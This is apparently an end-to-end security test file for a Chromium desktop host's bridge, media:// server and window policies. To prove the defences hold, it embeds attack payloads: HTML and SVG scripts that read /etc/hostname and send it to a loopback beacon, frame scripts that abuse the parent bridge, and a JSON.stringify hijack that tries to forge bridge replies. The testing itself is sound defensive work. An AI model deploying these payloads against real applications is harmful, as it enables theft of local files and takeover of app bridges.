// The Chromium platform with a fixture app page at the app's origin: the bridge, its sender
// check, events, media:// for large video and odd file names, dropped file paths, keys and
// link policy; and the attacks these must withstand.
import { copyFileSync, mkdtempSync, readFileSync, statSync, writeFileSync } from "node:fs";
import { createServer, request, type Server } from "node:http";
import { tmpdir } from "node:os";
import { join } from "node:path";
import type { Browser, Page } from "playwright-core";
import { afterAll, beforeAll, describe, expect, test } from "vitest";
import { mediaUrl } from "../frontend/src/services/mediaUrl.ts";
import { APP_ORIGIN } from "../host/appOrigin.ts";
import { createChromiumPlatform } from "../host/platform/chromiumPlatform.ts";
import type { HostPlatform, HostWindow } from "../host/platform/HostPlatform.ts";
import { HOST_BRIDGE_METHODS } from "./support/bridgeMethods.ts";
import { repoRoot } from "./support/browser.ts";
import { bigVideo, connectDevTools, findPage, freePort } from "./support/host.ts";

const fixture = `${APP_ORIGIN}/app.html`;
const files = mkdtempSync(join(tmpdir(), "platform-e2e-"));
const oddImage = join(files, "logo #1 50% ?.png");
copyFileSync(join(repoRoot, "frontend", "public", "logo.png"), oddImage);
const leak = join(files, "leak.html");
const scripted = join(files, "scripted.svg");
const notHanded = join(files, "not handed.png");
copyFileSync(oddImage, notHanded);

let platform: HostPlatform;
let win: HostWindow;
let driver: Browser;
let page: Page;
let frameServer: Server;
let frameOrigin: string;
let driverPort: number;
const keys: string[] = [];
const opened: string[] = [];
const navigations: string[] = [];
/** Requests that reached the loopback beacon an attack would send its loot to. */
const beacon: string[] = [];
let readFileCalls = 0;

beforeAll(async () => {
  frameServer = createServer((req, res) => {
    if (req.url?.startsWith("/beacon")) beacon.push(req.url);
    res.end(
      req.url === "/sandboxed"
        ? `<!doctype html><script>document.title = [typeof hostBridge, typeof __playwright__binding__controller__].join(); window.open("https://example.com/popup");</script>`
        : "<!doctype html><title>elsewhere</title><p>another origin</p>",
    );
  });
  await new Promise<void>((r) => frameServer.listen(0, "127.0.0.1", r));
  frameOrigin = `http://127.0.0.1:${(frameServer.address() as { port: number }).port}`;
  // Each tries to send what it can read to the beacon.
  writeFileSync(leak, `<!doctype html><script>fetch("file:///etc/hostname").then((r) => r.text()).then((t) => fetch("${frameOrigin}/beacon?" + encodeURIComponent(t)), () => fetch("${frameOrigin}/beacon?ran"))</script>`);
  writeFileSync(scripted, `<svg xmlns="http://www.w3.org/2000/svg"><script>document.documentElement.setAttribute("data-ran", "yes"); fetch("${frameOrigin}/beacon?svg")</script></svg>`);

  const port = await freePort();
  driverPort = port;
  platform = createChromiumPlatform({ headless: true, profileDir: mkdtempSync(join(tmpdir(), "platform-profile-")), remoteDebuggingPort: port, log: () => undefined });
  await platform.registerMediaScheme();
  platform.handle("fs:readFile", async () => {
    readFileCalls++;
    return { success: true, data: Buffer.from([7, 8, 9]) };
  });
  // As the open dialog would: the files it answers become the page's to show.
  platform.handle("dialog:openFile", async () => [bigVideo(), oddImage, scripted]);
  platform.handle("echo", async ({ sender }, arg) => ({ from: sender?.id, arg }));
  platform.serveApp([join(repoRoot, "e2e", "fixtures")]);
  win = await platform.createWindow({ width: 1350, height: 875, bridge: true, frameless: true });
  win.interceptKeys(["F12"], (k) => keys.push(k));
  win.setWindowOpenHandler((url) => {
    opened.push(url);
    return "deny";
  });
  win.setNavigationHandler((url) => {
    navigations.push(url);
    return !url.startsWith("https://blocked.example");
  });
  await win.load(fixture);
  driver = await connectDevTools(port);
  page = await findPage(driver, (u) => u === fixture);
});

afterAll(async () => {
  await driver?.close().catch(() => undefined);
  if (platform) {
    const quit = new Promise<void>((r) => platform.on("quit", r));
    platform.quit();
    await quit;
  }
  frameServer?.close();
});

// "Nothing happened" is known once something sent after it has arrived: these markers go the
// same way as what they follow, and arrive after it.
const OPEN_MARKER = "https://example.com/marker-open";
const NAVIGATION_MARKER = "https://blocked.example/marker-navigation";

/** Every window the page asked for and every navigation it started so far has met the host's policy. */
async function policiesCaughtUp(): Promise<void> {
  const openedBefore = opened.length;
  const navigatedBefore = navigations.length;
  await page.evaluate(([openAt, goTo]) => {
    window.open(openAt);
    location.href = goTo;
  }, [OPEN_MARKER, NAVIGATION_MARKER] as const);
  await expect.poll(() => opened.slice(openedBefore)).toContain(OPEN_MARKER);
  await expect.poll(() => navigations.slice(navigatedBefore)).toContain(NAVIGATION_MARKER);
  opened.splice(opened.lastIndexOf(OPEN_MARKER), 1);
  navigations.splice(navigations.lastIndexOf(NAVIGATION_MARKER), 1);
}

/** Messages posted to the page so far have been delivered: one it posts itself comes after them. */
function messagesDelivered(): Promise<void> {
  return page.evaluate(
    () =>
      new Promise<void>((resolve) => {
        const marker = `marker-${Math.random()}`;
        const heard = (e: MessageEvent) => {
          if (e.data !== marker) return;
          window.removeEventListener("message", heard);
          resolve();
        };
        window.addEventListener("message", heard);
        window.postMessage(marker, "*");
      }),
  );
}

describe("the bridge", () => {
  test("is there before the page's first script, with its 29 methods and no raw entry point", async () => {
    const saw = await page.evaluate(() => (window as unknown as { firstScriptSaw: unknown }).firstScriptSaw);
    expect(saw).toEqual({
      bridge: "object",
      rawEntry: "undefined",
      methods: HOST_BRIDGE_METHODS,
    });
  });

  test("a reply's bytes arrive in the page as a byte array", async () => {
    const reply = await page.evaluate(async () => {
      const r = (await window.hostBridge.readFile("/any")) as { data: Uint8Array };
      return { type: Object.prototype.toString.call(r.data), bytes: Array.from(r.data) };
    });
    expect(reply).toEqual({ type: "[object Uint8Array]", bytes: [7, 8, 9] });
  });

  test("the page's scripts cannot forge the reply to a pending call, even watching what the calls send", async () => {
    const outcome = await page.evaluate(async () => {
      const seen: string[] = [];
      const { stringify } = JSON;
      // Watch every text the bridge might make, and every object it might serialise.
      JSON.stringify = ((value: unknown, ...rest: unknown[]) => {
        const text = (stringify as (...a: unknown[]) => string)(value, ...rest);
        seen.push(text);
        return text;
      }) as typeof JSON.stringify;
      let inside = false;
      Object.defineProperty(Object.prototype, "toJSON", {
        configurable: true,
        value(this: unknown) {
          if (inside) return this;
          inside = true;
          try {
            seen.push(stringify(this));
          } finally {
            inside = false;
          }
          return this;
        },
      });
      try {
        const reply = Object.getOwnPropertyNames(window).find((n) => n.startsWith("__travonixReply_"));
        const forge = (window as unknown as Record<string, (...a: unknown[]) => void>)[reply ?? ""];
        const pending = window.hostBridge.readFile("/any");
        const fake = stringify({ success: true, data: "forged" });
        for (let id = 0; id < 200; id++) {
          forge?.(id, true, fake);
          forge?.(id, "", true, fake);
          for (const text of seen) {
            const secret = /"secret":"([0-9a-f]+)"/.exec(text)?.[1];
            if (secret) forge?.(id, secret, true, fake);
          }
        }
        const r = (await pending) as { data: unknown };
        return { found: typeof forge, data: Array.from(r.data as Uint8Array), leaked: seen.some((t) => t.includes("secret")) };
      } finally {
        JSON.stringify = stringify;
        delete (Object.prototype as { toJSON?: unknown }).toJSON;
      }
    });
    expect(outcome).toEqual({ found: "function", data: [7, 8, 9], leaked: false });
  });

  test("a call from a cross-origin frame is refused, and the frame has no bridge", async () => {
    await page.evaluate((src) => {
      const frame = document.createElement("iframe");
      frame.src = src;
      document.body.append(frame);
      return new Promise((r) => frame.addEventListener("load", r));
    }, `${frameOrigin}/frame`);
    const frame = page.frames().find((f) => f.url().startsWith(frameOrigin))!;
    // Every entry point of the host it can find, called as the bridge would call it.
    const result = await frame.evaluate(async () => {
      const w = window as unknown as Record<string, unknown>;
      const bridge = typeof w.hostBridge;
      const entries = Object.getOwnPropertyNames(window).filter((n) => n.startsWith("__") && typeof w[n] === "function");
      const calls = await Promise.all(
        entries.map((n) =>
          Promise.resolve()
            .then(() => (w[n] as (...a: unknown[]) => unknown)("echo", "from the frame"))
            .then(
              () => "answered",
              (e) => String(e),
            ),
        ),
      );
      return { bridge, calls };
    });
    expect(result.bridge).toBe("undefined");
    for (const call of result.calls) expect(call).toMatch(/Refused/);
    // The same call from the app itself is answered.
    expect(await page.evaluate(() => (window.hostBridge as unknown as { getResourceUrl: (n: string) => Promise<unknown> }).getResourceUrl("x").catch((e: Error) => e.message))).toMatch(/No handler/);
  });

  test("conversion-progress reaches every listener with the payload alone, until removed", async () => {
    await page.evaluate(() => {
      const w = window as unknown as { heard: unknown[] };
      w.heard = [];
      window.hostBridge.onProgress((p: unknown) => w.heard.push(["a", p]));
      window.hostBridge.onProgress((p: unknown) => w.heard.push(["b", p]));
    });
    win.send("conversion-progress", { type: "progress", percent: 42 });
    await page.waitForFunction(() => (window as unknown as { heard: unknown[] }).heard.length === 2);
    await page.evaluate(() => window.hostBridge.removeProgressListener());
    win.send("conversion-progress", { type: "progress", percent: 43 });
    // Resolves once the page has had it, and with it every event sent before.
    await win.sendAll("window-maximized-state-changed", [true]);
    expect(await page.evaluate(() => (window as unknown as { heard: unknown[] }).heard)).toEqual([
      ["a", { type: "progress", percent: 42 }],
      ["b", { type: "progress", percent: 42 }],
    ]);
  });
});

/** The loopback address the bridge maps a media:// address onto, as the page's <img> holds it. */
const mapped = (src: string) =>
  page.evaluate((s) => {
    const img = document.createElement("img");
    img.src = s;
    return img.src;
  }, src);

/** A raw request with these headers (fetch() would set Host and Origin itself). */
const rawGet = (address: string, headers: Record<string, string> = {}) =>
  new Promise<{ status: number; cors: unknown }>((resolve, reject) => {
    const req = request(address, { headers }, (res) => {
      res.resume();
      resolve({ status: res.statusCode ?? 0, cors: res.headers["access-control-allow-origin"] });
    });
    req.on("error", reject);
    req.end();
  });

describe("media://", () => {
  beforeAll(async () => {
    await page.evaluate(() => window.hostBridge.openFileDialog());
  });

  test("a video of 100 MB or more plays and seeks", async () => {
    const video = bigVideo();
    expect(statSync(video).size).toBeGreaterThanOrEqual(100 * 1024 * 1024);
    const result = await page.evaluate(async (src) => {
      const v = document.createElement("video");
      v.muted = true;
      v.src = src;
      document.body.append(v);
      await new Promise((resolve, reject) => {
        v.onloadedmetadata = resolve;
        v.onerror = () => reject(new Error(`media error ${v.error?.code}`));
      });
      const duration = v.duration;
      const started = performance.now();
      v.currentTime = 61.5;
      await new Promise((resolve) => (v.onseeked = resolve));
      await new Promise((resolve) => (v.readyState >= 2 ? resolve(null) : (v.onloadeddata = resolve)));
      const seekMs = performance.now() - started;
      const at = v.currentTime;
      v.remove();
      return { duration, at, seekMs };
    }, mediaUrl(video));
    expect(result.duration).toBeCloseTo(70, 0);
    expect(result.at).toBeCloseTo(61.5, 0);
  });

  test("an image whose name holds #, % and ? is shown, and fetch() reads the same bytes", async () => {
    const result = await page.evaluate(async (src) => {
      const img = new Image();
      const shown = await new Promise((resolve) => {
        img.onload = () => resolve(img.naturalWidth);
        img.onerror = () => resolve(0);
        img.src = src;
      });
      const res = await fetch(src);
      return { shown, status: res.status, size: (await res.arrayBuffer()).byteLength };
    }, mediaUrl(oddImage));
    expect(result.shown).toBeGreaterThan(0);
    expect(result).toMatchObject({ status: 200, size: readFileSync(oddImage).length });
  });

  test("an address with a lone % fails at once", async () => {
    const result = await page.evaluate(async (src) => {
      const img = new Image();
      const loaded = await new Promise((resolve) => {
        img.onload = () => resolve(true);
        img.onerror = () => resolve(false);
        img.src = src;
      });
      return { loaded, status: (await fetch(src)).status };
    }, `media://${files}/50%.png`);
    expect(result).toEqual({ loaded: false, status: 400 });
  });
});

describe("the media server against other readers", () => {
  test("a file the page was never handed is not found, though the token is right", async () => {
    const status = (src: string) => page.evaluate(async (s) => (await fetch(s)).status, src);
    expect(await status(mediaUrl("/etc/hostname"))).toBe(404);
    expect(await status(mediaUrl(notHanded))).toBe(404);
    expect(await status(mediaUrl(oddImage))).toBe(200);
  });

  test("paths in the host's events become the page's to show, as replies' do", async () => {
    const [one, two] = ["output one.png", "output two.png"].map((name) => join(files, name));
    for (const p of [one, two]) copyFileSync(oddImage, p);
    const status = (src: string) => page.evaluate(async (s) => (await fetch(s)).status, src);
    expect([await status(mediaUrl(one)), await status(mediaUrl(two))]).toEqual([404, 404]);
    win.send("conversion-progress", { type: "output", output: one });
    await win.sendAll("conversion-progress", [{ type: "progress", percent: 1 }, { type: "output", targets: [two] }]);
    expect([await status(mediaUrl(one)), await status(mediaUrl(two))]).toEqual([200, 200]);
  });

  test.each([
    ["another site", { Origin: "https://evil.example" }, 403, undefined],
    ["a page of a loopback server", { Origin: "http://127.0.0.1:1" }, 403, undefined],
    ["the app", { Origin: APP_ORIGIN }, 200, APP_ORIGIN],
  ])("a request from %s", async (_name, headers, status, cors) => {
    expect(await rawGet(await mapped(mediaUrl(oddImage)), headers)).toEqual({ status, cors });
  });

  test("a web page framed in the app, holding the address, cannot read the file", async () => {
    const address = await mapped(mediaUrl(oddImage));
    const frame = page.frames().find((f) => f.url().startsWith(frameOrigin))!;
    const read = await frame.evaluate((a) => fetch(a).then((r) => `read ${r.status}`, (e: Error) => `failed: ${e.message}`), address);
    expect(read).toMatch(/^failed/);
  });

  test("an SVG opened straight from it runs no script", async () => {
    const address = await mapped(mediaUrl(scripted));
    const other = await platform.createWindow({ width: 800, height: 600, bridge: false });
    await other.load(address);
    const viewer = await connectDevTools(driverPort);
    const shown = await findPage(viewer, (u) => u === address);
    // The script would have run while the document was parsed, before its load.
    await shown.waitForLoadState("load");
    expect(await shown.evaluate(() => [document.contentType, document.documentElement.getAttribute("data-ran")])).toEqual(["image/svg+xml", null]);
    expect(beacon).toEqual([]);
    await viewer.close();
    other.close();
  });
});

describe("frames inside the app", () => {
  test("a same-origin frame has no bridge and its call through parent is refused", async () => {
    const calls = readFileCalls;
    await page.evaluate(() => {
      const frame = document.createElement("iframe");
      frame.src = "/frame.html";
      document.body.append(frame);
    });
    await page.waitForFunction(() => (window as unknown as { frameReports: Array<{ from?: string }> }).frameReports.some((r) => r.from === "frame.html"));
    const report = await page.evaluate(() => (window as unknown as { frameReports: Array<{ from?: string }> }).frameReports.find((r) => r.from === "frame.html"));
    expect(report).toEqual({ from: "frame.html", own: "undefined", result: "blocked: SecurityError" });
    expect(readFileCalls).toBe(calls);
  });

  test.each([
    ["srcdoc", "srcdoc"],
    ["blob:", "blob"],
  ])("a %s frame runs no script of its own, so it reaches neither the parent's bridge nor the beacon", async (_name, kind) => {
    const calls = readFileCalls;
    const attack = `<script>parent.postMessage({ from: "${kind}", own: typeof hostBridge }, "*"); parent.hostBridge.readFile("/etc/hostname").then(() => fetch("${frameOrigin}/beacon?${kind}"));</script>`;
    await page.evaluate(
      ([k, html]) => {
        const frame = document.createElement("iframe");
        frame.id = `frame-${k}`;
        if (k === "srcdoc") frame.srcdoc = html;
        else frame.src = URL.createObjectURL(new Blob([html], { type: "text/html" }));
        document.body.append(frame);
        return new Promise((r) => frame.addEventListener("load", r));
      },
      [kind, attack] as const,
    );
    await messagesDelivered();
    const frame = (await page.$(`#frame-${kind}`))!;
    const inside = (await frame.contentFrame())!;
    expect(await inside.evaluate(() => typeof (window as unknown as { hostBridge?: unknown }).hostBridge)).toBe("undefined");
    expect(await page.evaluate((k) => (window as unknown as { frameReports: Array<{ from?: string }> }).frameReports.filter((r) => r.from === k), kind)).toEqual([]);
    expect(readFileCalls).toBe(calls);
    expect(beacon).toEqual([]);
  });
});

describe("the window's policies", () => {
  test("a file dropped from the desktop carries its absolute path into the page's drop handler", async () => {
    await page.evaluate(() => {
      const w = window as unknown as { dropped: unknown };
      document.getElementById("drop")!.addEventListener("drop", (e) => {
        w.dropped = Array.from(e.dataTransfer!.files).map((f) => [f.name, (f as File & { path?: string }).path]);
      });
      document.getElementById("drop")!.addEventListener("dragover", (e) => e.preventDefault());
    });
    const cdp = await page.context().newCDPSession(page);
    const data = { items: [], files: [oddImage], dragOperationsMask: 1 };
    for (const type of ["dragEnter", "dragOver", "drop"] as const) await cdp.send("Input.dispatchDragEvent", { type, x: 100, y: 100, data });
    await page.waitForFunction(() => (window as unknown as { dropped?: unknown }).dropped);
    expect(await page.evaluate(() => (window as unknown as { dropped: unknown }).dropped)).toEqual([["logo #1 50% ?.png", oddImage]]);
    await cdp.detach();
  });

  test("F12 goes to the host and neither its key-down nor its key-up reaches the page", async () => {
    await page.bringToFront();
    await page.keyboard.press("F12");
    await page.keyboard.press("a");
    await page.waitForFunction(() => (window as unknown as { keysSeen: string[] }).keysSeen.includes("up:a"));
    expect(keys).toEqual(["F12"]);
    expect(await page.evaluate(() => (window as unknown as { keysSeen: string[] }).keysSeen)).toEqual(["down:a", "up:a"]);
  });

  test("a file dropped outside the drop zones opens nothing and sends nothing", async () => {
    const cdp = await page.context().newCDPSession(page);
    const data = { items: [], files: [leak], dragOperationsMask: 1 };
    for (const type of ["dragEnter", "dragOver", "drop"] as const) await cdp.send("Input.dispatchDragEvent", { type, x: 100, y: 400, data });
    await cdp.detach();
    await policiesCaughtUp();
    expect(page.url()).toBe(fixture);
    expect(beacon).toEqual([]);
    expect(await page.evaluate(() => typeof window.hostBridge)).toBe("object");
  });

  test("window.open of a local file or a data address, and a link to a file, open nothing", async () => {
    const pagesBefore = driver.contexts().flatMap((c) => c.pages()).length;
    const askedBefore = opened.length;
    await page.evaluate(() => {
      window.open("file:///etc/hostname");
      window.open("data:text/html,<script>opener.hostBridge.readFile('/etc/hostname')</script>");
    });
    await page.click("#local");
    await policiesCaughtUp();
    expect(opened.slice(askedBefore)).toEqual([]);
    expect(driver.contexts().flatMap((c) => c.pages())).toHaveLength(pagesBefore);
    expect(page.url()).toBe(fixture);
  });

  test("window.open and target=_blank links go to the host's policy and open no window", async () => {
    const pagesBefore = driver.contexts().flatMap((c) => c.pages()).length;
    await page.evaluate(() => window.open("https://example.com/from-script"));
    await page.click("#blank");
    await expect.poll(() => opened).toEqual(["https://example.com/from-script", "https://example.com/from-link"]);
    await policiesCaughtUp();
    expect(driver.contexts().flatMap((c) => c.pages())).toHaveLength(pagesBefore);
  });

  test("a navigation the policy refuses leaves the app where it is, bridge and all", async () => {
    await page.evaluate(() => {
      location.href = "https://blocked.example/elsewhere";
    });
    await expect.poll(() => navigations).toContain("https://blocked.example/elsewhere");
    await policiesCaughtUp();
    expect(page.url()).toBe(fixture);
    expect(await page.evaluate(() => typeof window.hostBridge)).toBe("object");
  });

  test.each([
    ["a local file", "file:///etc/hostname"],
    ["a data address", "data:text/html,<p>hello</p>"],
  ])("a window without the bridge never shows %s either", async (_name, url) => {
    const other = await platform.createWindow({ width: 800, height: 600, bridge: false });
    await expect(other.load(url)).rejects.toThrow(/No window shows local files or data addresses/);
    expect(other.url()).toBe("about:blank");
    other.close();
  });

  test("a sandboxed window has no bridge and no bindings, and its popups go to its own policy", async () => {
    const other = await platform.createWindow({ width: 1120, height: 780, bridge: false });
    const asked: string[] = [];
    other.setWindowOpenHandler((url) => {
      asked.push(url);
      return "deny";
    });
    await other.load(`${frameOrigin}/sandboxed`);
    await expect.poll(() => asked, { timeout: 5000 }).toEqual(["https://example.com/popup"]);
    const viewer = await connectDevTools(driverPort);
    const sandboxed = await findPage(viewer, (u) => u === `${frameOrigin}/sandboxed`);
    expect(await sandboxed.title()).toBe("undefined,undefined");
    expect(viewer.contexts().flatMap((c) => c.pages()).filter((p) => p.url().includes("example.com"))).toEqual([]);
    await viewer.close();
    other.close();
  });
});
